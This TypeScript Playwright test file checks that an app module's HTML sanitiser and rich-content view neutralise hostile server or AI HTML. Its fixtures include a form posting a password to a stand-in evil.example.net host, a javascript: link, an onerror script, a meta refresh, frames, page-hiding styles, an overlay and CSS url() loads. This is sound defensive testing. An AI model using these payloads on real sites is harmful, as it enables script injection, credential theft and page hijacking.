import type { Frame, Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { type DevHostSession, openDevHost } from "./support/dev-host";
import { watchNothingHappen } from "./support/waits";

// Server and AI HTML in the module, in a real browser: the rich-content view keeps nothing that
// runs, submits, refreshes, loads a frame or draws over the page, and a tapped link goes
// through link navigation without ever navigating the module's document.

const EVIL = "https://evil.example.net";
const PLATFORM_LINK = "https://www.ziruvu.com/notice/12";
const OUTSIDE_LINK = "https://www.example.org/article";

const HOSTILE =
  "<p>如需退课，请在开课前一周内操作。</p>" +
  `<p><a href="${PLATFORM_LINK}">平台通知</a> <a href="${OUTSIDE_LINK}">外部文章</a></p>` +
  `<p><a href="javascript:window.__hacked = 'link'">脚本链接</a> <a href="/oldkd/x">相对链接</a></p>` +
  `<form action="${EVIL}/steal" method="post"><input name="password" value="secret">` +
  '<button type="submit">提交表单</button></form>' +
  '<img src="data:," onerror="window.__hacked = \'img\'">' +
  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">` +
  `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/object"></object>` +
  `<link rel="stylesheet" href="${EVIL}/sheet.css"><style>body { display: none }</style>` +
  '<div style="position: fixed; inset: 0; z-index: 9999; background: red">覆盖层</div>';

interface Watched {
  readonly session: DevHostSession;
  readonly frame: Frame;
  /** Every request that went to the hostile site. */
  readonly leaked: string[];
  /** Every other request that would have left the machine. */
  readonly left: string[];
  /** The pages opened outside the module (the device's browser). */
  readonly opened: Page[];
}

const LOOPBACK = new Set(["127.0.0.1", "localhost", "[::1]"]);

/** The dev host with every way out watched, and the module's document marked. */
async function watchedModule(): Promise<Watched> {
  const session = await openDevHost({ viewport: { width: 375, height: 812 } });
  const context = session.page.context();
  const leaked: string[] = [];
  const left: string[] = [];
  const opened: Page[] = [];
  await context.route(
    (url) => /^(https?|wss?):$/.test(url.protocol) && !LOOPBACK.has(url.hostname),
    (route) => {
      const address = route.request().url();
      if (address.startsWith(EVIL)) {
        leaked.push(address);
        return route.fulfill({ status: 204 });
      }
      left.push(address);
      return route.abort();
    },
  );
  context.on("page", (page) => opened.push(page));
  const frame = await session.moduleFrame();
  // A document that is replaced or reloaded loses the mark. The loader reaches the module's own
  // instances of its sources (a text, so that the test runner leaves its import alone).
  await frame.evaluate(
    "window.__marked = true; window.__moduleSource = (path) => import(/* @vite-ignore */ path);",
  );
  return { session, frame, leaked, left, opened };
}

/** What the tests take from the module's sources. */
interface ModuleSources {
  readonly KDDialog: {
    showCenterMessageDialog(html: string, onSure: () => void, title: string): void;
    showCenterColumnDialog(label: string, html: string, date: string): void;
  };
  sanitizeHtml(html: string): string;
}

/** The module's own instance of one of its source files (installed by `watchedModule`). */
declare function __moduleSource(path: string): Promise<ModuleSources>;

/** Shows the HTML through one of the dialog facility's rich-content surfaces. */
async function show(frame: Frame, surface: "dialog" | "card", html: string): Promise<void> {
  await frame.evaluate(
    async ([kind, content]) => {
      const { KDDialog } = await __moduleSource("/src/ui/dialog/index.ts");
      if (kind === "dialog") KDDialog.showCenterMessageDialog(content, () => {}, "选课须知");
      else KDDialog.showCenterColumnDialog("课堂笔记", content, "2024/09/01 10:30");
    },
    [surface, html] as const,
  );
  await frame.waitForSelector(".safe-html >> text=如需退课");
}

/** What is left of the module's state: its mark, anything a script set, where it is. */
function moduleState(frame: Frame) {
  return frame.evaluate(() => {
    const view = document.querySelector(".safe-html")!;
    const overlay = [...view.querySelectorAll("div")].find((d) => d.textContent === "覆盖层");
    const flags = window as unknown as { __marked?: boolean; __hacked?: string };
    return {
      marked: flags.__marked ?? false,
      hacked: flags.__hacked ?? null,
      shown: getComputedStyle(document.body).display !== "none",
      controls: view.querySelectorAll("form, input, button, iframe, object, meta, link, style")
        .length,
      hrefs: view.querySelectorAll("[href]").length,
      overlay: overlay ? getComputedStyle(overlay).position : null,
    };
  });
}

const untouched = {
  marked: true,
  hacked: null,
  shown: true,
  controls: 0,
  hrefs: 0,
  overlay: "static",
};

describe("server HTML in the module's dialogs and cards", () => {
  it.each(["dialog", "card"] as const)(
    "a %s runs, submits, loads and navigates nothing of it",
    async (surface) => {
      const { session, frame, leaked, opened } = await watchedModule();
      const url = frame.url();
      await show(frame, surface, HOSTILE);
      for (const text of ["提交表单", "脚本链接", "相对链接", "覆盖层"]) {
        await frame.click(`.safe-html >> text=${text}`);
      }
      // Nothing to poll for: a refresh, an onerror or a submit, had any survived, lands meanwhile.
      await watchNothingHappen(session.page);
      expect(await moduleState(frame)).toEqual(untouched);
      expect(frame.url()).toBe(url);
      expect(leaked).toEqual([]);
      expect(opened).toEqual([]);
      expect(await session.bridgeLog()).not.toContain("toNavController");
    },
  );

  it("a tapped link goes through link navigation: the platform's to the host's web page, another site to the device's browser", async () => {
    const { session, frame, leaked, left, opened } = await watchedModule();
    const url = frame.url();
    await show(frame, "dialog", HOSTILE);
    await frame.click(".safe-html >> text=平台通知");
    await expect
      .poll(() => session.bridgeLog())
      .toContain(`ModuleToNativeApi.toNavController args: ["navWeb", "${PLATFORM_LINK}"]`);
    await session.leaveNativePage("navWeb");
    await frame.click(".safe-html >> text=外部文章");
    // The device's browser, a tab of its own, shows the stand-in's page of the address.
    await expect.poll(() => opened.length).toBe(1);
    const browser = opened[0]!;
    await browser.getByText("演示环境不提供此网页").waitFor();
    expect(await browser.getByTestId("stand-in-address").textContent()).toBe(OUTSIDE_LINK);
    const page = new URL(browser.url());
    expect(`${page.pathname}${page.search}`).toBe(
      `/stand-in-files/not-served.html?address=${encodeURIComponent(OUTSIDE_LINK)}`,
    );
    await expect
      .poll(() => session.bridgeLog())
      .toContain(
        `WebView.open args: ["${OUTSIDE_LINK}", "_blank", "noopener,noreferrer"] reply: {"deviceBrowser": "${browser.url()}"}`,
      );
    expect(frame.url()).toBe(url);
    expect(await moduleState(frame)).toEqual(untouched);
    expect(leaked).toEqual([]);
    expect(left).toEqual([]);
  });
});

describe("the sanitiser in the browser", () => {
  it("keeps text and formatting, drops every element that submits, loads, refreshes or restyles the page", async () => {
    const { frame } = await watchedModule();
    const results = await frame.evaluate(
      async (cases) => {
        const { sanitizeHtml } = await __moduleSource("/src/ui/rich-content/index.ts");
        return cases.map((html) => {
          const box = document.createElement("template");
          box.innerHTML = sanitizeHtml(html);
          const tags = [...box.content.querySelectorAll("*")].map((e) => e.localName);
          return { tags, text: box.content.textContent };
        });
      },
      [
        '<form action="https://evil.example.net"><p>报名须知</p><input name="p"><textarea>t</textarea><select><option>1</option></select><button>提交</button></form>',
        '<iframe src="https://evil.example.net"></iframe><frameset><frame></frameset><object data="x"></object><embed src="x">',
        '<meta http-equiv="refresh" content="0;url=https://evil.example.net"><base href="https://evil.example.net/"><link rel="stylesheet" href="x.css"><style>body{display:none}</style>',
        "<script>alert(1)</script><dialog open>对话</dialog><svg><foreignObject><form><input></form></foreignObject></svg>",
        '<p style="color: red"><b>重点</b><i>斜体</i></p><ul><li>一</li></ul><table><tr><td>格</td></tr></table><img src="https://www.ziruvu.com/a.png">',
      ],
    );
    expect(results).toEqual([
      { tags: ["p"], text: "报名须知t1提交" },
      { tags: [], text: "" },
      { tags: [], text: "" },
      { tags: ["svg"], text: "对话" },
      {
        tags: ["p", "b", "i", "ul", "li", "table", "tbody", "tr", "td", "img"],
        text: "重点斜体一格",
      },
    ]);
  });
});

describe("rich content on a page", () => {
  // Held inside its box by the view's own containment alone: a block of plain width and height
  // (no style the sanitiser drops) that overflows to the right and below.
  const OVERFLOWING =
    "<p>第一节 栈与队列</p>" +
    '<div style="height: 0"><div style="width: 2000px; height: 600px; background: rgb(255, 0, 0)"></div></div>' +
    '<p>没有地址的<a>普通文字</a>，可以点的<a href="https://www.ziruvu.com/notice/12">平台通知</a></p>';

  /** The red pixels of a stretch of the dev host's page. */
  async function redPixels(
    page: Page,
    clip: { x: number; y: number; width: number; height: number },
  ) {
    const png = (await page.screenshot({ clip })).toString("base64");
    return page.evaluate(async (data) => {
      const picture = await createImageBitmap(
        await (await fetch(`data:image/png;base64,${data}`)).blob(),
      );
      const canvas = new OffscreenCanvas(picture.width, picture.height);
      const drawing = canvas.getContext("2d")!;
      drawing.drawImage(picture, 0, 0);
      const pixels = drawing.getImageData(0, 0, picture.width, picture.height).data;
      let red = 0;
      for (let i = 0; i < pixels.length; i += 4) {
        if (pixels[i]! > 200 && pixels[i + 1]! < 80 && pixels[i + 2]! < 80) red += 1;
      }
      return red;
    }, png);
  }

  it("paints nothing beyond its box, and only a link that a tap follows looks like one", async () => {
    const session = await openDevHost({ viewport: { width: 375, height: 812 } });
    const frame = await session.chooseRoute(
      "/study/learn/text",
      JSON.stringify({ title: "栈与队列", content: OVERFLOWING }),
    );
    const view = frame.locator(".safe-html");
    await view.getByText("第一节 栈与队列").waitFor();
    // The page has slid in: it stands where it is drawn.
    await frame.waitForFunction(() =>
      document.getAnimations().every((animation) => animation.playState !== "running"),
    );
    // The dev host's page has scrolled to its chooser: the phone's frame in view again.
    await session.page.locator("[data-testid=module-frame]").scrollIntoViewIfNeeded();
    const box = (await view.boundingBox())!;
    // The page's padding right of the box and the page below it.
    const beside = { x: box.x + box.width + 2, y: box.y, width: 8, height: box.height };
    const below = { x: box.x, y: box.y + box.height + 2, width: box.width, height: 40 };
    expect(await redPixels(session.page, beside)).toBe(0);
    expect(await redPixels(session.page, below)).toBe(0);
    // The red block itself is drawn, inside the box.
    expect(
      await redPixels(session.page, { ...box, height: Math.min(box.height, 40) }),
    ).toBeGreaterThan(0);

    const looks = (text: string) =>
      view.getByText(text).evaluate((anchor) => {
        const style = getComputedStyle(anchor);
        const around = getComputedStyle(anchor.parentElement!);
        return {
          asText: style.color === around.color,
          underlined: style.textDecorationLine === "underline",
        };
      });
    expect(await looks("普通文字")).toEqual({ asText: true, underlined: false });
    expect(await looks("平台通知")).toEqual({ asText: false, underlined: true });
  });
});

describe("the sanitiser's styles in the browser", () => {
  it("keeps no declaration that paints beyond the element's box", async () => {
    const { frame } = await watchedModule();
    const kept = await frame.evaluate(
      async (styles) => {
        const { sanitizeHtml } = await __moduleSource("/src/ui/rich-content/index.ts");
        return styles.map((style) => {
          const box = document.createElement("template");
          box.innerHTML = sanitizeHtml(`<p style="${style}; color: red">字</p>`);
          return box.content.querySelector("p")?.getAttribute("style") ?? "";
        });
      },
      [
        "outline: 200px solid grey",
        "outline-offset: 40px",
        "box-shadow: 0 0 0 9999px rgba(0, 0, 0, 0.6)",
        "text-shadow: 0 300px red",
        "offset-path: path('M 0 0 L 0 -400'); offset-distance: 100%",
        "filter: grayscale(1)",
        "-webkit-box-reflect: below 0px",
      ],
    );
    expect(kept).toEqual(Array(7).fill("color: red;"));
  });
});

describe("what rich content loads", () => {
  /** Declarations that each load a picture, and where they would load it from. */
  const PICTURES = [
    `cursor: url('${EVIL}/cursor.png'), auto`,
    `mask-image: url('${EVIL}/mask.png')`,
    `-webkit-mask-image: url('${EVIL}/webkit-mask.png')`,
    `border-image: url('${EVIL}/border.png') 30 round`,
    `list-style-image: url('${EVIL}/list.png')`,
    `content: url('${EVIL}/content.png')`,
  ];

  it("keeps no style picture but a background, under both rules", async () => {
    const { frame } = await watchedModule();
    const kept = await frame.evaluate(
      async (styles) => {
        const { sanitizeHtml } = await __moduleSource("/src/ui/rich-content/index.ts");
        const read = (html: string) => {
          const box = document.createElement("template");
          box.innerHTML = html;
          return box.content.querySelector("p")?.getAttribute("style") ?? "";
        };
        return (["any", "platform"] as const).map((media) =>
          styles.map((style) =>
            read(
              (sanitizeHtml as (html: string, media: string) => string)(
                `<p style="${style}; color: red">字</p>`,
                media,
              ),
            ),
          ),
        );
      },
      [...PICTURES, "background-image: url('//www.ziruvu.com/files/bg.png')"],
    );
    // The background's address read with its scheme; of the others no picture is left.
    for (const styles of kept) {
      expect(styles.at(-1)).toBe(
        'background-image: url("https://www.ziruvu.com/files/bg.png"); color: red;',
      );
      for (const style of styles.slice(0, -1)) {
        expect(style).toMatch(/color: red;$/);
        expect(style).not.toContain("url(");
      }
    }
  });

  it("a server page keeps its pictures and backgrounds, an address without a scheme read as https, and no other style picture", async () => {
    const session = await openDevHost({ viewport: { width: 375, height: 812 } });
    const content =
      `<p style="${PICTURES.join("; ")}">第二节 树</p>` +
      `<ul style="list-style-image: url('${EVIL}/list.png')"><li>二叉树</li></ul>` +
      `<p style="background-image: url('${EVIL}/background.png')">背景</p>` +
      '<img src="//evil.example.net/scheme-less.png" alt="示意图">';
    const frame = await session.chooseRoute(
      "/study/learn/text",
      JSON.stringify({ title: "树", content }),
    );
    const view = frame.locator(".safe-html");
    await view.getByText("第二节 树").waitFor();
    // Every address the drawn content makes the browser fetch: pictures and style pictures.
    const addresses = await view.evaluate((box) =>
      [...box.querySelectorAll<HTMLElement>("*")].flatMap((element) => {
        const style = getComputedStyle(element);
        const pictures = [
          style.backgroundImage,
          style.cursor,
          style.maskImage,
          style.getPropertyValue("-webkit-mask-image"),
          style.borderImageSource,
          style.listStyleImage,
          style.content,
        ].flatMap((value) => [...value.matchAll(/url\("([^"]*)"\)/g)].map((match) => match[1]));
        return element instanceof HTMLImageElement ? [element.src, ...pictures] : pictures;
      }),
    );
    expect(addresses.sort()).toEqual([`${EVIL}/background.png`, `${EVIL}/scheme-less.png`]);
  });
});
